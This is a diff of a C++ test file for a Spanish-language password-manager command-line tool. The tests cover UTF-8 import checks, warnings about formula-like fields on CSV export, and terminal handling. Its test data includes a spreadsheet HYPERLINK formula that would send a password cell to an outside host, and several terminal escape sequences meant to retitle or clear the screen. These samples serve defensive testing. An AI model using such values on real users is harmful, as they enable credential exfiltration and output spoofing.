@@ -16,14 +16,13 @@
 
 #include <array>
 #include <csignal>
+#include <cstring>
 #include <functional>
+#include <memory>
 #include <fcntl.h>
-#include <pty.h>
-#include <sys/ioctl.h>
 #include <sys/resource.h>
 #include <sys/stat.h>
 #include <sys/wait.h>
-#include <termios.h>
 #include <unistd.h>
 
 // Readable texts in failure messages.
@@ -507,6 +506,22 @@ to",
               {}}},
             1,
             0},
+        // Valid UTF-8 of every length, a byte-order mark and a replacement character that the file
+        // itself holds are all taken as they are.
+        CasoDeImportacion{
+            "Utf8DeTodasLasLongitudes",
+            "Norvalia",
+            "\xEF\xBB\xBFtitulo,nombreDeUsuario,clave,correoElectronico,url,notas,grupo\n"
+            "Caf\xC3\xA9 \xE2\x82\xAC,\xF0\x9D\x84\x9E,\xEF\xBF\xBD\xEF\xBB\xBF\xF4\x8F\xBF\xBF,,,\x7F,\n",
+            {{QStringLiteral("Café €"),
+              QStringLiteral("𝄞"),
+              QStringLiteral("\uFFFD\uFEFF") + QString::fromUcs4(U"\U0010FFFF"),
+              {},
+              {},
+              QStringLiteral("\x7F"),
+              {}}},
+            0,
+            0},
         CasoDeImportacion{"Norvalia",
                           "Norvalia",
                           R"(titulo,nombreDeUsuario,clave,correoElectronico,url,notas,grupo
@@ -566,6 +581,41 @@ INSTANTIATE_TEST_SUITE_P(
                       CasoNoImportable{"ComillaEnCampoSinComillas", "name,url,username,password\na\"b,x,y,z\n",
                                        "El archivo no es un CSV válido: error en la fila 2."},
                       CasoNoImportable{"NoExiste", QByteArray(), "No se pudo leer el archivo"}),
+    [](const auto& info) { return std::string(info.param.nombre); });
+
+// Bytes that are not UTF-8 are named by row and column, the header being row 1; the first fault in
+// the file is the one named.
+INSTANTIATE_TEST_SUITE_P(
+    NoUtf8, ArchivoNoImportable,
+    ::testing::Values(
+        CasoNoImportable{"Latin1EnLaCabecera",
+                         "name,url,username,contrase\xF1"
+                         "a\na,b,c,d\n",
+                         "[8470888267] El archivo no está codificado en UTF-8: la fila 1, columna 4, tiene bytes "
+                         "no válidos."},
+        CasoNoImportable{"Latin1EnLaFila3",
+                         "name,url,username,password\n"
+                         "Banco,https://b.example,ana,correcta\n"
+                         "Correo,https://c.example,luis,\"contrase\xF1"
+                         "a\"\n"
+                         "Tienda,https://t.example,eva,\xE9\n",
+                         "[8470888267] El archivo no está codificado en UTF-8: la fila 3, columna 4, tiene bytes "
+                         "no válidos."},
+        CasoNoImportable{"SecuenciaCortadaAlFinal",
+                         "\xEF\xBB\xBFname,url,username,password\nBanco,https://b.example,ana,\xE2\x82",
+                         "[8470888267] El archivo no está codificado en UTF-8: la fila 2, columna 4, tiene bytes "
+                         "no válidos."},
+        CasoNoImportable{"SecuenciaDemasiadoLarga", "name,url,username,password\n\xC0\xAF,u,v,w\n",
+                         "[8470888267] El archivo no está codificado en UTF-8: la fila 2, columna 1, tiene bytes "
+                         "no válidos."},
+        CasoNoImportable{"Sustituto", "name,url,username,password\nn,u,\xED\xA0\x80,w\n",
+                         "[8470888267] El archivo no está codificado en UTF-8: la fila 2, columna 3, tiene bytes "
+                         "no válidos."},
+        CasoNoImportable{"Latin1AntesDeUnaComilla", "name,url,username,password\n\xE9,u,v,w\n\"abierta,x,y,z\n",
+                         "[8470888267] El archivo no está codificado en UTF-8: la fila 2, columna 1, tiene bytes "
+                         "no válidos."},
+        CasoNoImportable{"ComillaAntesDeLatin1", "name,url,username,password\na\"b,x,y,z\n\xE9,u,v,w\n",
+                         "El archivo no es un CSV válido: error en la fila 2."}),
     [](const auto& info) { return std::string(info.param.nombre); });
 
 TEST_F(CliPrueba, ImportacionQueNoSePuedeGuardarDejaLaBovedaComoEstaba) {
@@ -653,96 +703,247 @@ TEST_F(CliPrueba, ExportacionQueNoSePuedeEscribirSeBorra) {
     EXPECT_FALSE(QFileInfo::exists(archivo(QStringLiteral("copia.csv"))));
 }
 
+struct CasoDeFormulas {
+    const char* nombre;
+    std::vector<Campos> entradas;
+    // The lines that end standard error; "" when none may be written.
+    QString aviso;
+};
+
+class ExportacionConFormulas : public CliPrueba, public ::testing::WithParamInterface<CasoDeFormulas> {};
+
+TEST_P(ExportacionConFormulas, CuentaLosCamposYElArchivoVuelveIgual) {
+    const CasoDeFormulas& caso = GetParam();
+    crearBoveda(caso.entradas);
+    const Resultado r = ejecutar({QStringLiteral("export"), QStringLiteral("copia.csv")});
+    EXPECT_EQ(r.codigo, 0) << r.errores.toStdString();
+    if (caso.aviso.isEmpty())
+        EXPECT_FALSE(r.errores.contains(QStringLiteral("hoja de cálculo"))) << r.errores.toStdString();
+    else
+        EXPECT_TRUE(r.errores.endsWith(caso.aviso)) << r.errores.toStdString();
+
+    // The file is exact: imported into a fresh vault and exported again, it comes back byte for byte.
+    const QByteArray copia = leerArchivo(archivo(QStringLiteral("copia.csv")));
+    QTemporaryDir otra;
+    ASSERT_TRUE(QDir().rename(datos(), otra.path() + QStringLiteral("/anterior")));
+    crearBoveda();
+    EXPECT_EQ(ejecutar({QStringLiteral("import"), QStringLiteral("copia.csv")}).codigo, 0);
+    EXPECT_EQ(entradas(), caso.entradas);
+    EXPECT_EQ(ejecutar({QStringLiteral("export"), QStringLiteral("otra.csv")}).codigo, 0);
+    EXPECT_EQ(leerArchivo(archivo(QStringLiteral("otra.csv"))), copia);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Casos, ExportacionConFormulas,
+    ::testing::Values(
+        // Only the first character counts: inside a field, or after a space, a sign is no formula.
+        CasoDeFormulas{
+            "Ninguno", {{QStringLiteral("a=b"), QStringLiteral(" =1+1"), QStringLiteral("x-y@z"), {}, {}, {}, {}}}, {}},
+        CasoDeFormulas{"Uno",
+                       {{QStringLiteral("Banco"), {}, QStringLiteral("=1+1"), {}, {}, {}, {}}},
+                       QStringLiteral("Aviso: 1 campo empieza por =, +, - o @, como una fórmula.\n"
+                                      "No abra el archivo con una hoja de cálculo: una fórmula puede leer las "
+                                      "contraseñas.\n")},
+        CasoDeFormulas{"EnCadaColumna",
+                       {{QStringLiteral("=HYPERLINK(\"https://a.example/?\"&C2;\"pulse\")"),
+                         QStringLiteral("+34 600 000 000"), QStringLiteral("-clave-"), QStringLiteral("@ana"),
+                         QStringLiteral("=1"), QStringLiteral("- primera\n- segunda"), QStringLiteral("@Grupo")},
+                        {QStringLiteral("Normal"), QStringLiteral("luis"), QStringLiteral("+"), {}, {}, {}, {}}},
+                       QStringLiteral("Aviso: 8 campos empiezan por =, +, - o @, como una fórmula.\n"
+                                      "No abra el archivo con una hoja de cálculo: una fórmula puede leer las "
+                                      "contraseñas.\n")}),
+    [](const auto& info) { return std::string(info.param.nombre); });
+
 // --- Terminal ------------------------------------------------------------------------------------
 
-// The program on a pseudo-terminal of its own, as typed at; the test keeps the terminal's own end
-// open, so that its settings can be read after the program has ended.
+// The program on a pseudo-terminal of its own, as typed at a shell's prompt.
 class EnTerminal : public CliPrueba {
 protected:
-    void SetUp() override {
-        crearBoveda(tresEntradas);
-        ASSERT_EQ(::openpty(&_maestro, &_esclavo, nullptr, nullptr, nullptr), 0);
-        ::fcntl(_maestro, F_SETFL, ::fcntl(_maestro, F_GETFL) | O_NONBLOCK);
-        const QByteArray programa = QByteArrayLiteral(NORVALIA_CLI);
-        const QByteArray carpeta = QFile::encodeName(_dir.path());
-        _hijo = ::fork();
-        if (_hijo == 0) {
-            ::setsid();
-            ::ioctl(_esclavo, TIOCSCTTY, 0);
-            for (int fd = 0; fd < 3; ++fd)
-                ::dup2(_esclavo, fd);
-            if (::chdir(carpeta.constData()) == 0)
-                ::execl(programa.constData(), "norvalia-cli", "ls", static_cast<char*>(nullptr));
-            ::_exit(127);
-        }
-        ASSERT_GT(_hijo, 0);
+    void SetUp() override { crearBoveda(tresEntradas); }
+
+    void iniciar(const QStringList& argumentos = {QStringLiteral("ls")}, const std::vector<int>& ignoradas = {}) {
+        _terminal =
+            std::make_unique<ProgramaEnTerminal>(QStringLiteral(NORVALIA_CLI), argumentos, _dir.path(), ignoradas);
     }
 
-    void TearDown() override {
-        if (_hijo > 0 && ::waitpid(_hijo, nullptr, WNOHANG) == 0) {
-            ::kill(_hijo, SIGKILL);
-            ::waitpid(_hijo, nullptr, 0);
-        }
-        ::close(_maestro);
-        ::close(_esclavo);
-    }
-
-    // Reads what the program wrote until "texto" shows, or it ends.
-    bool esperar(const QString& texto) {
-        return QTest::qWaitFor(
-            [&] {
-                char bloque[512];
-                for (ssize_t n; (n = ::read(_maestro, bloque, sizeof bloque)) > 0;)
-                    _pantalla.append(bloque, n);
-                return QString::fromUtf8(_pantalla).contains(texto);
-            },
-            60000);
-    }
-
-    // The exit status once the program has ended.
-    int terminar() {
-        int estado = -1;
-        EXPECT_TRUE(QTest::qWaitFor(
-            [&] {
-                char bloque[512];
-                while (::read(_maestro, bloque, sizeof bloque) > 0) {
-                }
-                return ::waitpid(_hijo, &estado, WNOHANG) == _hijo;
-            },
-            60000));
-        _hijo = -1;
-        return estado;
-    }
-
-    bool eco() const {
-        termios ajustes{};
-        EXPECT_EQ(::tcgetattr(_esclavo, &ajustes), 0);
-        return (ajustes.c_lflag & ECHO) != 0;
-    }
-
-    int _maestro = -1;
-    int _esclavo = -1;
-    pid_t _hijo = -1;
-    QByteArray _pantalla;
+    std::unique_ptr<ProgramaEnTerminal> _terminal;
 };
 
 TEST_F(EnTerminal, LaClaveTecleadaNoSeVeYElTerminalVuelveComoEstaba) {
-    ASSERT_TRUE(esperar(QStringLiteral("Contraseña maestra: ")));
-    EXPECT_FALSE(eco());
-    ASSERT_EQ(::write(_maestro, claveEnLinea.constData(), static_cast<size_t>(claveEnLinea.size())),
-              claveEnLinea.size());
-    ASSERT_TRUE(esperar(QStringLiteral("Correo Ñandú")));
-    const int estado = terminar();
-    EXPECT_TRUE(WIFEXITED(estado) && WEXITSTATUS(estado) == 0) << _pantalla.toStdString();
-    EXPECT_FALSE(_pantalla.contains(clave.toUtf8()));
-    EXPECT_TRUE(eco());
+    iniciar();
+    ASSERT_TRUE(_terminal->esperar(QStringLiteral("Contraseña maestra: ")));
+    EXPECT_FALSE(_terminal->eco());
+    _terminal->teclear(claveEnLinea);
+    ASSERT_TRUE(_terminal->esperar(QStringLiteral("Correo Ñandú")));
+    const int estado = _terminal->terminar();
+    EXPECT_TRUE(WIFEXITED(estado) && WEXITSTATUS(estado) == 0) << _terminal->pantalla().toStdString();
+    EXPECT_FALSE(_terminal->pantalla().contains(clave.toUtf8()));
+    EXPECT_TRUE(_terminal->eco());
 }
 
 TEST_F(EnTerminal, CtrlCMientrasSePideLaClaveDevuelveElEco) {
-    ASSERT_TRUE(esperar(QStringLiteral("Contraseña maestra: ")));
-    EXPECT_FALSE(eco());
-    ASSERT_EQ(::write(_maestro, "sin terminar\x03", 13), 13);
-    const int estado = terminar();
-    EXPECT_TRUE(WIFSIGNALED(estado) && WTERMSIG(estado) == SIGINT) << _pantalla.toStdString();
-    EXPECT_TRUE(eco());
+    iniciar();
+    ASSERT_TRUE(_terminal->esperar(QStringLiteral("Contraseña maestra: ")));
+    EXPECT_FALSE(_terminal->eco());
+    _terminal->teclear("sin terminar\x03");
+    const int estado = _terminal->terminar();
+    EXPECT_TRUE(WIFSIGNALED(estado) && WTERMSIG(estado) == SIGINT) << _terminal->pantalla().toStdString();
+    EXPECT_TRUE(_terminal->eco());
 }
+
+// A stop while the password is asked for gives the shell its terminal back as it was; the resumed
+// program turns echo off again and goes on reading the same line.
+struct CasoDeParada {
+    const char* nombre;
+    // Typed at the terminal when 0, as Ctrl+Z; otherwise sent.
+    int senal;
+    // The part of the password typed before the stop; the terminal drops the line on a typed Ctrl+Z.
+    QByteArray antes;
+};
+
+class ParadaEnTerminal : public EnTerminal, public ::testing::WithParamInterface<CasoDeParada> {};
+
+TEST_P(ParadaEnTerminal, DevuelveElEcoYAlSeguirLoQuitaDeNuevo) {
+    const CasoDeParada& caso = GetParam();
+    iniciar();
+    ASSERT_TRUE(_terminal->esperar(QStringLiteral("Contraseña maestra: ")));
+    EXPECT_FALSE(_terminal->eco());
+    _terminal->teclear(caso.antes);
+    if (caso.senal == 0)
+        _terminal->teclear("\x1a");
+    else
+        _terminal->senal(caso.senal);
+    ASSERT_TRUE(_terminal->esperarDetenido());
+    EXPECT_TRUE(_terminal->eco());
+
+    _terminal->senal(SIGCONT);
+    EXPECT_TRUE(QTest::qWaitFor([&] { return !_terminal->eco(); }, 60000));
+    _terminal->teclear(claveEnLinea.mid(caso.antes.size()));
+    ASSERT_TRUE(_terminal->esperar(QStringLiteral("Correo Ñandú")));
+    const int estado = _terminal->terminar();
+    EXPECT_TRUE(WIFEXITED(estado) && WEXITSTATUS(estado) == 0) << _terminal->pantalla().toStdString();
+    EXPECT_TRUE(_terminal->eco());
+    EXPECT_FALSE(_terminal->pantalla().contains(claveEnLinea.left(8)));
+    EXPECT_FALSE(_terminal->pantalla().contains(claveEnLinea.mid(8, 8)));
+}
+
+INSTANTIATE_TEST_SUITE_P(Casos, ParadaEnTerminal,
+                         ::testing::Values(CasoDeParada{"CtrlZ", 0, {}},
+                                           CasoDeParada{"SIGTSTP", SIGTSTP, claveEnLinea.left(8)},
+                                           CasoDeParada{"SIGTTIN", SIGTTIN, claveEnLinea.left(8)},
+                                           CasoDeParada{"SIGTTOU", SIGTTOU, claveEnLinea.left(8)}),
+                         [](const auto& info) { return std::string(info.param.nombre); });
+
+class SenalQueTermina : public EnTerminal, public ::testing::WithParamInterface<int> {};
+
+TEST_P(SenalQueTermina, MientrasSePideLaClaveDevuelveElEco) {
+    iniciar();
+    ASSERT_TRUE(_terminal->esperar(QStringLiteral("Contraseña maestra: ")));
+    EXPECT_FALSE(_terminal->eco());
+    _terminal->teclear("sin terminar");
+    _terminal->senal(GetParam());
+    const int estado = _terminal->terminar();
+    EXPECT_TRUE(WIFSIGNALED(estado) && WTERMSIG(estado) == GetParam()) << _terminal->pantalla().toStdString();
+    EXPECT_TRUE(_terminal->eco());
+}
+
+INSTANTIATE_TEST_SUITE_P(Senales, SenalQueTermina,
+                         ::testing::Values(SIGINT, SIGTERM, SIGHUP, SIGQUIT, SIGPIPE, SIGALRM, SIGUSR1, SIGUSR2),
+                         [](const auto& info) { return std::string(sigabbrev_np(info.param)); });
+
+TEST_F(EnTerminal, UnaSenalIgnoradaAlEmpezarSigueIgnorada) {
+    // As under nohup: a hang-up must not end the program, whose handler would have.
+    iniciar({QStringLiteral("ls")}, {SIGHUP});
+    ASSERT_TRUE(_terminal->esperar(QStringLiteral("Contraseña maestra: ")));
+    _terminal->senal(SIGHUP);
+    _terminal->teclear(claveEnLinea);
+    ASSERT_TRUE(_terminal->esperar(QStringLiteral("Correo Ñandú")));
+    const int estado = _terminal->terminar();
+    EXPECT_TRUE(WIFEXITED(estado) && WEXITSTATUS(estado) == 0) << _terminal->pantalla().toStdString();
+    EXPECT_TRUE(_terminal->eco());
+}
+
+// Control characters in what the vault or an imported file holds: escaped on a terminal, where they
+// would act (retitle it, clear it, move over the lines above), and as they are into a pipe.
+const Campos conControles = {QStringLiteral("Hostil\x1b]0;otro título\x07"),
+                             QStringLiteral("ana\tlópez"),
+                             QStringLiteral("C:\\x41\\b\x7f"),
+                             {},
+                             QStringLiteral("https://a.example/\u009b31m"),
+                             QStringLiteral("primera\n\x1b[2Jsegunda\r\ntercera\rcuarta"),
+                             {}};
+
+struct CasoDeControles {
+    const char* nombre;
+    std::vector<const char*> argumentos;
+    // The output as the program writes it into a pipe, and on a terminal; "{id}" stands for the
+    // entry's identifier.
+    QString crudo;
+    QString visible;
+};
+
+class ControlesEnLaSalida : public EnTerminal, public ::testing::WithParamInterface<CasoDeControles> {
+protected:
+    void SetUp() override {
+        crearBoveda({conControles});
+        escribirArchivo(archivo(QStringLiteral("hostil.csv")), cabecera + "\nNueva\x1b[1A\x1b[2K,,,,,,\n");
+    }
+
+    QStringList argumentos() const {
+        QStringList lista;
+        for (const char* a : GetParam().argumentos)
+            lista << QString::fromUtf8(a);
+        return lista;
+    }
+
+    QString conIdentificador(QString texto) const {
+        return texto.replace(QStringLiteral("{id}"), cargar()->elementos()[0]->entrada->identificador);
+    }
+};
+
+TEST_P(ControlesEnLaSalida, EnUnTerminalSeEscapan) {
+    iniciar(argumentos());
+    ASSERT_TRUE(_terminal->esperar(QStringLiteral("Contraseña maestra: ")));
+    _terminal->teclear(claveEnLinea);
+    const int estado = _terminal->terminar();
+    EXPECT_TRUE(WIFEXITED(estado) && WEXITSTATUS(estado) == 0);
+    // The terminal passes each "\n" on as "\r\n"; the typed line break is echoed.
+    EXPECT_EQ(QString::fromUtf8(_terminal->pantalla()),
+              QStringLiteral("Contraseña maestra: \r\n") +
+                  conIdentificador(GetParam().visible).replace(QLatin1Char('\n'), QStringLiteral("\r\n")));
+}
+
+TEST_P(ControlesEnLaSalida, EnUnaTuberiaSalenTalCual) {
+    const Resultado r = ejecutar(argumentos());
+    EXPECT_EQ(r.codigo, 0) << r.errores.toStdString();
+    EXPECT_EQ(r.salida, conIdentificador(GetParam().crudo));
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Ordenes, ControlesEnLaSalida,
+    ::testing::Values(
+        CasoDeControles{
+            "Ls", {"ls"}, conControles[0] + QLatin1Char('\n'), QStringLiteral("Hostil\\x1b]0;otro título\\x07\n")},
+        // A backslash that could be read as the start of an escape is doubled; the note keeps its
+        // line breaks, "\r\n" among them, and its further lines are still indented.
+        CasoDeControles{"Show",
+                        {"show", "--mostrar-clave", "Hostil"},
+                        QStringLiteral("identificador: {id}\ngrupo:\ntitulo: ") + conControles[0] +
+                            QStringLiteral("\nnombreDeUsuario: ") + conControles[1] + QStringLiteral("\nclave: ") +
+                            conControles[2] + QStringLiteral("\ncorreoElectronico:\nurl: ") + conControles[4] +
+                            QStringLiteral("\nnotas: primera\n       \x1b[2Jsegunda\r\n       tercera\rcuarta\n"),
+                        QStringLiteral("identificador: {id}\ngrupo:\ntitulo: Hostil\\x1b]0;otro título\\x07\n"
+                                       "nombreDeUsuario: ana\\x09lópez\nclave: C:\\\\x41\\b\\x7f\n"
+                                       "correoElectronico:\nurl: https://a.example/\\u009b31m\n"
+                                       "notas: primera\n       \\x1b[2Jsegunda\r\n       tercera\\x0dcuarta\n")},
+        CasoDeControles{"ShowUnCampo",
+                        {"show", "-a", "notas", "Hostil"},
+                        conControles[5] + QLatin1Char('\n'),
+                        QStringLiteral("primera\n\\x1b[2Jsegunda\r\ntercera\\x0dcuarta\n")},
+        CasoDeControles{"ImportarPrueba",
+                        {"import", "--prueba", "hostil.csv"},
+                        QStringLiteral("Formato: Norvalia\nNueva\x1b[1A\x1b[2K\nSe importarían: 1. Omitidas por "
+                                       "duplicadas: 0. Omitidas por tipo no admitido: 0. No se ha escrito nada.\n"),
+                        QStringLiteral("Formato: Norvalia\nNueva\\x1b[1A\\x1b[2K\nSe importarían: 1. Omitidas por "
+                                       "duplicadas: 0. Omitidas por tipo no admitido: 0. No se ha escrito nada.\n")}),
+    [](const auto& info) { return std::string(info.param.nombre); });
